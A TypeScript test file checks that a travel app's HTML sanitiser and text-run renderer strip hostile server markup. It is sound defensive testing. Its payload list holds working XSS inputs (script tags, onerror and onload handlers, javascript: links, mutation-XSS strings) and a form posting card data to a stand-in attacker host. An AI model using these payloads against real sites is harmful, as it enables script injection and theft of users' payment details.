// Hostile server markup through each way the app shows it: as sanitised markup (fare rules, the
// payment step's hotel policy, help answers with inert links) and as runs of text (hotel
// descriptions and policies on the detail page).
import { render } from '@testing-library/react';
import { contentRuns, TextRuns } from '../widget/html_text_runs';
import { sanitizedHtml } from './html_sanitizer';

declare global {
  interface Window {
    __hit?: number;
  }
}

/** Every input holds the visible word "ok"; "LEAK" marks text that must never show. */
const HOSTILE: [string, string][] = [
  ['a style element first', '<style>body{display:none}/*LEAK*/</style><p>ok</p>'],
  ['a style element last, in capitals', '<p>ok</p><STYLE>*{visibility:hidden}LEAK</STYLE>'],
  ['a style element in a text area', '<textarea><style>LEAK{}</style></textarea>ok'],
  ['a style element in a select', '<select><option><style>LEAK{}</style></option></select>ok'],
  ['a style element in an svg', '<svg><style>LEAK{}</style></svg>ok'],
  ['a style element in noscript', '<noscript><style>LEAK</style></noscript>ok'],
  ['a style element in a template', '<template><style>LEAK</style></template>ok'],
  [
    'a style attribute covering the page',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:red">ok</div>',
  ],
  [
    'a form with fields',
    '<form action="https://evil.example/steal"><input name="card" value="LEAK"><button formaction="https://evil.example">Pay</button></form>ok',
  ],
  ['frames', '<iframe src="https://evil.example/"></iframe><frameset><frame src="x"></frameset>ok'],
  [
    'remote pictures',
    '<img src="https://tracker.example/p.gif"><picture><source srcset="https://tracker.example/a.png"></picture>ok',
  ],
  [
    'a remote table background',
    '<table background="https://tracker.example/bg.png"><tr><td>ok</td></tr></table>',
  ],
  [
    'media with a poster',
    '<video poster="https://tracker.example/p.png"></video><audio src="https://tracker.example/a.mp3"></audio>ok',
  ],
  [
    'embedded objects',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">ok',
  ],
  [
    'head elements',
    '<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">ok',
  ],
  ['a script', '<script>window.__hit = 1</script>ok'],
  ['a picture with an error handler', '<img src="x" onerror="window.__hit = 1">ok'],
  ['handlers', '<b onclick="window.__hit = 1" onmouseover="window.__hit = 1">ok</b>'],
  ['a script link', '<a href="javascript:window.__hit = 1">ok</a>'],
  [
    'an svg with a handler and a picture',
    '<svg onload="window.__hit = 1"><image href="https://tracker.example/a.png"/></svg>ok',
  ],
  ['an open dialog', '<dialog open>ok</dialog>'],
  ['a popover', '<div popover="manual">ok</div>'],
  ['our own class names and ids', '<div class="vx-shell" id="root">ok</div>'],
  ['markup hidden in an svg', '<svg></p><style><a id="</style><img src=1 onerror="window.__hit = 1">">ok'],
  [
    'markup hidden in noscript',
    '<noscript><p title="</noscript><img src=x onerror=&quot;window.__hit=1&quot;>">ok',
  ],
];

const FORBIDDEN_ELEMENTS =
  'script, style, link, meta, base, form, input, button, select, option, textarea, iframe, frame, ' +
  'frameset, object, embed, img, image, picture, source, video, audio, svg, math, dialog';
const FORBIDDEN_ATTRIBUTES = [
  'style',
  'class',
  'id',
  'srcset',
  'background',
  'poster',
  'action',
  'formaction',
  'popover',
];

/** The attributes a view may carry: what the server sent passes through the profile. */
const FROM_PROFILE = (name: string) => !name.startsWith('on') && !FORBIDDEN_ATTRIBUTES.includes(name);
/** Runs are the app's own spans and links, styled by the app: no server attribute reaches them. */
const RUN_ATTRIBUTES = ['style', 'class', 'href', 'target', 'rel', 'data-run-box'];

function mounted(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  document.body.append(box);
  return box;
}

/** How a view shows the markup, and which attributes may then be on the page. */
const WAYS: [string, (html: string) => HTMLElement, (name: string) => boolean][] = [
  ['as markup', (html) => mounted(sanitizedHtml(html)), FROM_PROFILE],
  ['as markup with inert links', (html) => mounted(sanitizedHtml(html, { inertLinks: true })), FROM_PROFILE],
  [
    'as runs of text',
    (html) => render(<TextRuns runs={contentRuns(html)} />).container,
    (name) => RUN_ATTRIBUTES.includes(name),
  ],
];

beforeEach(() => {
  delete window.__hit;
  document.body.innerHTML = '';
});

describe.each(WAYS)('hostile server markup shown %s', (_way, show, allowed) => {
  it.each(HOSTILE)('%s: only harmless text and formatting remain', async (_label, html) => {
    const shown = show(html);
    // A handler or script would have run by the next task.
    await new Promise((r) => setTimeout(r, 0));
    expect(window.__hit).toBeUndefined();
    expect(shown.querySelector(FORBIDDEN_ELEMENTS)).toBeNull();
    const attributes = [...shown.querySelectorAll('*')].flatMap((e) => e.getAttributeNames());
    expect(attributes.filter((a) => !allowed(a))).toEqual([]);
    for (const link of shown.querySelectorAll('a[href]')) {
      expect(link.getAttribute('href')).not.toMatch(/^\s*(javascript|data|vbscript):/i);
    }
    expect(shown.textContent).toContain('ok');
    expect(shown.textContent).not.toContain('LEAK');
    expect(shown.textContent).not.toMatch(/[{}]/);
  });
});
